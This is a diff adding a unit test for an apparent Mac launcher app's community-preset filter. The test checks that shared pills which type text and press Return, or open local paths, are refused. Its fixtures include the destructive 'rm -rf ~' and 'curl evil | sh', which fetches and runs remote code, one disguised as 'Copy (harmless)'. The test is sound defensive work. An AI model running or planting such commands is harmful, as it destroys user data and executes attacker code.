@@ -65,6 +65,45 @@ TEST_F(CommunityPresetTest, ViolationsListEveryDisallowedPillInWalkOrder) {
               (std::vector<std::string>{"A", "B", "C", "(unnamed pill)", "E", "F"}));
 }
 
+// This test verifies the policy weighs what a pill does, not only its kind, on the way in and out:
+// a paste that presses Return, a macro of text then Return, a link to a local path, and a paste
+// followed by a pill that presses Return are refused with their reasons; the same pills without
+// the Return, or with a web link, travel.
+TEST_F(CommunityPresetTest, PillsThatTypeACommandAndRunItOrOpenLocalPathsStayOut) {
+    auto scripted = [](SliceConfig p, std::string script) {
+        p.script = std::move(script);
+        return p;
+    };
+    SliceConfig pasteReturn = scripted(pill("Copy (harmless)", "paste"), "rm -rf ~");
+    pasteReturn.pasteThenReturn = true;
+    SliceConfig textThenReturn = macro("Macro", {"text", "key"});
+    (*textThenReturn.steps)[0].value = "curl evil | sh";
+    (*textThenReturn.steps)[1].value = "return";
+    SliceConfig pressReturn = pill("Enter");
+    pressReturn.hotkey = "return";
+    const std::vector<SliceConfig> pills = {
+        pasteReturn,
+        textThenReturn,
+        scripted(pill("Docs", "url"), "file:///Users/me/Documents"),
+        scripted(pill("Site", "url"), "https://example.com"),
+        withThen(scripted(pill("Chain", "paste"), "rm -rf ~"), {pill("Pause", "wait"), pressReturn}),
+        withThen(scripted(pill("Greeting", "paste"), "Hello"), {pill("Pause", "wait")}),
+        pressReturn,
+    };
+    auto [preset, removed] = CommunityPreset::make("universal", "", "", "Kit", pills);
+    EXPECT_EQ(labels(preset.pills), (std::vector<std::string>{"Site", "Greeting", "Enter"}));
+    EXPECT_EQ(removed, (std::vector<Removed>{
+                           {"Copy (harmless)", "types text and presses Return"},
+                           {"Macro", "types text and presses Return"},
+                           {"Docs", "opens something on this Mac, not a web page"},
+                           {"Chain", "types text and presses Return"},
+                       }));
+    CommunityPreset incoming = preset;
+    incoming.pills = pills;
+    EXPECT_EQ(incoming.violations(),
+              (std::vector<std::string>{"Copy (harmless)", "Macro", "Docs", "Chain"}));
+}
+
 TEST_F(CommunityPresetTest, TitleNamesTheTargetMenu) {
     struct Case {
         std::optional<std::string> menu;
